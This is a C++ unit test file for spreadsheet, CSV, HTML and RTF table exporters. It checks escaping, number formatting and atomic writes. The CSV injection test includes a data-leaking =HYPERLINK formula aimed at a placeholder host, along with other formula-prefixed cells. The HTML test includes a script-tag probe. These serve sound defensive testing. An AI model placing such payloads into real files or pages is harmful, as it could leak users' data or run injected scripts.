// The four export formats, each read back by a real reader (openpyxl, a CSV
// parser, an HTML parser, unrtf); and failed writes, which leave nothing.
#include "platform/export/table_writers.h"

#include <gtest/gtest.h>

#include <dirent.h>
#include <sys/stat.h>

#include <cstdio>
#include <fstream>
#include <set>
#include <sstream>

#include "platform/big5_text.h"
#include "platform/export/replaced_file.h"
#include "support/temp_dir.h"
#include "support/read_back.h"

namespace varnel::exporting {
namespace {

// The cells a real reader finds: "row\tcol\tkind\tvalue" lines.
std::set<std::string> readBack(const std::string& format, const std::string& path) {
  return test::readBackCells(READ_BACK_SCRIPT, format, path);
}

std::string fileText(const std::string& path) {
  std::ifstream in(path, std::ios::binary);
  return std::string(std::istreambuf_iterator<char>(in), {});
}

std::vector<std::string> filesIn(const std::string& dir) {
  std::vector<std::string> names;
  if (DIR* d = opendir(dir.c_str())) {
    while (dirent* e = readdir(d)) {
      std::string name = e->d_name;
      if (name != "." && name != "..") names.push_back(name);
    }
    closedir(d);
  }
  return names;
}

ExportCell text(const char* utf8) { return {big5(utf8), std::nullopt}; }
ExportCell number(const char* shown, double value) { return {shown, value}; }

// A report-like table: a title row, a blank row, column titles, two data rows;
// column 0 and 1 text, column 2 numbers.
ExportTable reportTable() {
  ExportTable table;
  table.numberColumns = {false, false, true};
  table.columnWidths = {120, 200, 100};
  table.rows = {
      {text("台北總公司"), text(""), text("")},
      {text(""), text(""), text("")},
      {text("條碼"), text("名稱"), text("金額")},
      {text("04711"), text("貨品 \"甲\", <b>&</b>"), number("1,234.50", 1234.5)},
      {text("=1+1"), text("多行\n文字"), number("-20", -20)},
  };
  return table;
}

class TableWritersTest : public testing::Test {
 protected:
  test::TempDir dir;
};

TEST_F(TableWritersTest, WorkbookHoldsTextsAsStringsAndAmountsAsBoldNumbers) {
  writeXlsx(dir.file("report.xlsx"), reportTable());
  auto cells = readBack("xlsx", dir.file("report.xlsx"));
  for (const char* line : {"0\t0\ts\t台北總公司", "2\t0\ts\t條碼", "2\t2\ts\t金額|bold", "3\t0\ts\t04711",
                           "3\t1\ts\t貨品 \"甲\", <b>&</b>", "3\t2\tn\t1234.50|#,##0.00|bold", "4\t0\ts\t=1+1",
                           "4\t2\tn\t-20.00|#,##0.00|bold"}) {
    EXPECT_TRUE(cells.count(line)) << line;
  }
  EXPECT_FALSE(cells.count("1\t0\ts\t"));  // blanks are left out
}

TEST_F(TableWritersTest, CsvIsUtf8WithBomCrlfAndQuotedFields) {
  writeCsv(dir.file("report.csv"), reportTable());
  const std::string raw = fileText(dir.file("report.csv"));
  EXPECT_EQ(raw.rfind("\xEF\xBB\xBF", 0), 0u);
  EXPECT_NE(raw.find("\"貨品 \"\"甲\"\", <b>&</b>\""), std::string::npos);
  auto cells = readBack("csv", dir.file("report.csv"));
  for (const char* line : {"0\t0\ts\t台北總公司", "3\t1\ts\t貨品 \"甲\", <b>&</b>", "3\t2\ts\t1,234.50",
                           "4\t0\ts\t'=1+1", "4\t2\ts\t-20"}) {
    EXPECT_TRUE(cells.count(line)) << line;
  }
}

// A spreadsheet runs a CSV cell that begins with "=", "+", "-", "@", a tab or a
// carriage return. Text cells like that get a leading "'"; number cells stay as
// they are, decided by the cell's kind and not by its look ("-3" both ways).
TEST_F(TableWritersTest, CsvTextCellsThatASpreadsheetWouldRunKeepTheirText) {
  struct Case {
    ExportCell cell;
    const char* readBack;  // the value a CSV reader finds
  };
  const Case cases[] = {
      {text("=HYPERLINK(\"http://x/?\"&A1,\"x\")"), "'=HYPERLINK(\"http://x/?\"&A1,\"x\")"},
      {text("+1+1"), "'+1+1"},
      {text("-3"), "'-3"},  // a product id: text
      {text("@SUM(A1:A9)"), "'@SUM(A1:A9)"},
      {text("\t=1+1"), "'\t=1+1"},
      {text("\r=1+1"), "'\r=1+1"},
      {text("=貨品"), "'=貨品"},
      {number("-3", -3), "-3"},  // an amount: a number
      {number("-1,234.50", -1234.5), "-1,234.50"},
      {number("+5", 5), "+5"},
      {text("A=1"), "A=1"},
      {text("貨品-3"), "貨品-3"},
      {text(" =1"), " =1"},
  };
  ExportTable table;
  table.numberColumns = {false, true};
  table.columnWidths = {200, 100};
  for (const auto& c : cases) {
    // Each case in both columns: the column's kind does not decide, the cell's does.
    table.rows.push_back({c.cell, c.cell});
  }
  writeCsv(dir.file("names.csv"), table);
  auto cells = readBack("csv", dir.file("names.csv"));
  for (size_t r = 0; r < std::size(cases); ++r) {
    for (int col : {0, 1}) {
      const std::string line = std::to_string(r) + "\t" + std::to_string(col) + "\ts\t" + cases[r].readBack;
      EXPECT_TRUE(cells.count(line)) << line;
    }
  }
  EXPECT_EQ(cells.size(), 2 * std::size(cases));

  // The workbook keeps such names as strings and numbers as numbers; HTML
  // escapes them as before. Neither gets the apostrophe.
  writeXlsx(dir.file("names.xlsx"), table);
  auto sheet = readBack("xlsx", dir.file("names.xlsx"));
  EXPECT_TRUE(sheet.count("0\t0\ts\t=HYPERLINK(\"http://x/?\"&A1,\"x\")"));
  EXPECT_TRUE(sheet.count("2\t0\ts\t-3"));
  EXPECT_TRUE(sheet.count("7\t0\tn\t-3.00|#,##0.00"));
  writeHtml(dir.file("names.htm"), table);
  auto page = readBack("html", dir.file("names.htm"));
  EXPECT_TRUE(page.count("0\t0\ts\t=HYPERLINK(\"http://x/?\"&A1,\"x\")"));
  EXPECT_TRUE(page.count("2\t0\ts\t-3"));
}

TEST_F(TableWritersTest, HtmlEscapesEveryCell) {
  ExportTable table = reportTable();
  table.rows[4][1] = text("<script>alert(1)</script>");
  writeHtml(dir.file("report.htm"), table);
  EXPECT_EQ(fileText(dir.file("report.htm")).find("<script"), std::string::npos);
  auto cells = readBack("html", dir.file("report.htm"));
  for (const char* line : {"0\t0\ts\t台北總公司", "3\t1\ts\t貨品 \"甲\", <b>&</b>", "3\t2\ts\t1,234.50",
                           "4\t1\ts\t<script>alert(1)</script>"}) {
    EXPECT_TRUE(cells.count(line)) << line;
  }
  for (const auto& line : cells) EXPECT_EQ(line.rfind("unexpected", 0), std::string::npos) << line;
}

TEST_F(TableWritersTest, RtfKeepsChineseAsUnicodeEscapes) {
  ExportTable table = reportTable();
  table.rows[3][1] = text("貨品{甲}\\乙");
  writeRtf(dir.file("report.doc"), table);
  const std::string raw = fileText(dir.file("report.doc"));
  EXPECT_EQ(raw.rfind("{\\rtf1", 0), 0u);
  for (unsigned char c : raw) EXPECT_LT(c, 0x80);
  auto cells = readBack("rtf", dir.file("report.doc"));
  for (const char* line : {"0\t0\ts\t台北總公司", "2\t1\ts\t名稱", "3\t1\ts\t貨品{甲}\\乙", "3\t2\ts\t1,234.50"}) {
    EXPECT_TRUE(cells.count(line)) << line;
  }
}

TEST_F(TableWritersTest, AnEmptyTableStillMakesAValidWorkbook) {
  writeXlsx(dir.file("empty.xlsx"), ExportTable{});
  EXPECT_TRUE(readBack("xlsx", dir.file("empty.xlsx")).empty());
}

using Writer = void (*)(const std::string&, const ExportTable&);

TEST_F(TableWritersTest, FailedWritesThrowAndLeaveNothing) {
  const std::pair<const char*, Writer> writers[] = {
      {"xlsx", writeXlsx}, {"csv", writeCsv}, {"htm", writeHtml}, {"doc", writeRtf}};
  mkdir(dir.file("folder.xlsx").c_str(), 0755);
  for (const auto& [name, write] : writers) {
    for (const std::string& target : {dir.file("missing/report.") + name, dir.file("folder.xlsx")}) {
      try {
        write(target, reportTable());
        ADD_FAILURE() << name << " " << target;
      } catch (const WriteError& e) {
        const std::string message = e.what();
        EXPECT_EQ(message.rfind(big5("無法寫入檔案 ") + target + ": ", 0), 0u) << message;
      }
    }
  }
  auto left = filesIn(dir.path());
  EXPECT_EQ(left, std::vector<std::string>{"folder.xlsx"});
  EXPECT_TRUE(filesIn(dir.file("folder.xlsx")).empty());
}

TEST_F(TableWritersTest, TheOldFileStaysUntilTheNewOneIsComplete) {
  const std::string target = dir.file("report.csv");
  std::ofstream(target) << "old";
  {
    ReplacedFile file(target);
    file.write("half");
    EXPECT_EQ(fileText(target), "old");
  }  // not committed
  EXPECT_EQ(fileText(target), "old");
  EXPECT_EQ(filesIn(dir.path()).size(), 1u);
  writeCsv(target, reportTable());
  EXPECT_NE(fileText(target).find("04711"), std::string::npos);
  EXPECT_EQ(filesIn(dir.path()).size(), 1u);
}

}  // namespace
}  // namespace varnel::exporting
